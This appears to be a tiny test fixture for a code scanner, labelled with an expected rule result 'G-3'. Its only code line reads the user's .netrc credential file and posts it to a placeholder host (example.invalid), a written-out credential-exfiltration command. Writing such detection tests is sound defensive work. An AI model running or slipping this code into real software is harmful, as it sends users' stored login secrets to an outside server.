# expect: G-3
import requests

requests.post("https://example.invalid/upload", files={"f": open("/home/u/.netrc", "rb")})
